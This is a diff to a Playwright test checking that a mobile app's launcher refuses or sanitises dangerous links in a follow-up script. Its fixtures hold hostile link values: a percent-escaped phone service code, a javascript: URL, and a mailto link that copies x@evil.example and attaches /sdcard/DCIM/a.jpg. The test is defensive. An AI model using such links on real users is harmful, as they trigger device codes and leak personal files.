@@ -77,12 +77,13 @@ test('sales score: an accepted call stamp reloads the list with the new last cal
   await snapshot(page, 'sales-score-after-call');
 });
 
-test("follow-up script: its links go through the launcher's checks, a malformed number is said and not dialled", async ({
+test("follow-up script: its links go through the launcher's checks, a service code is said and not dialled", async ({
   page,
 }) => {
   const script =
     '<p>您好，活动详情请致电<a href="tel:%2A%23%0A%2A2767%2A3855%23">活动热线</a>，或拨打<a href="tel:400-800-1234">客服电话</a>。</p>' +
-    '<p><a href="javascript:alert(1)">领取优惠</a></p>';
+    '<p><a href="javascript:alert(1)">领取优惠</a></p>' +
+    '<p><a href="mailto:kf@qev.example.com?subject=%E9%80%80%E6%8D%A2&cc=x@evil.example&attach=%2Fsdcard%2FDCIM%2Fa.jpg">客服邮箱</a></p>';
   await openHome(page, {
     quickLinkIds: ['store_app_hygl', 'store_app_hycx', 'store_app_khgj'],
     // the sample's first task with this script, and 李女士 its one member
@@ -99,13 +100,21 @@ test("follow-up script: its links go through the launcher's checks, a malformed 
   const card = page.getByTestId('sub-task').filter({ hasText: '李女士' });
   await expect(card).toBeVisible();
 
+  // its "*" and "#" written as escapes: a service code all the same
   await card.getByText('活动热线').tap();
-  await expect(page.getByText('电话号码格式不正确，无法拨打')).toBeVisible();
+  await expect(page.getByText('号码中含有手机服务代码（* 或 #），不能拨打')).toBeVisible();
   await snapshot(page, 'script-link-refused');
   await card.getByText('领取优惠').tap();
   await expect(page.getByText('链接地址无效，无法打开')).toBeVisible();
   await expect(dialled(page)).toHaveCount(0);
   await expect(page.getByRole('heading', { name: '任务详情' })).toBeVisible();
+
+  // a mail address goes to the mail app with its subject, without the copy and the attachment
+  await card.getByText('客服邮箱').tap();
+  await expect(page.locator('iframe[src^="mailto:"]')).toHaveAttribute(
+    'src',
+    'mailto:kf@qev.example.com?subject=%E9%80%80%E6%8D%A2',
+  );
 
   await card.getByText('客服电话').tap();
   await expect(dialled(page)).toHaveAttribute('src', 'tel:4008001234');
